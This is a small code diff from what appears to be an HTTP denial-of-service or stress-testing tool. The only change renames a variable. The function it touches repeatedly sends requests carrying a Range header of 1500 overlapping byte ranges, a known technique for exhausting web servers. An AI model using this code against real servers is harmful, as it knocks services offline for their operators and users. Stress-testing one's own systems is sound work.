@@ -114,13 +114,13 @@ async def idle(host, port, source, attack, until):
 
 
 async def ranges(host, port, source, attack, until):
-    spec = b"Range: bytes=" + b",".join([b"0-"] * 1500) + b"\r\n"
+    many_ranges = b"Range: bytes=" + b",".join([b"0-"] * 1500) + b"\r\n"
     while time.monotonic() < until:
         reader, writer = await connect(host, port, source, attack)
         if writer is None:
             await asyncio.sleep(0.5)
             continue
-        writer.write(request(SET_PATH, spec))
+        writer.write(request(SET_PATH, many_ranges))
         await drain_reply(reader, attack, until)
         writer.close()
 
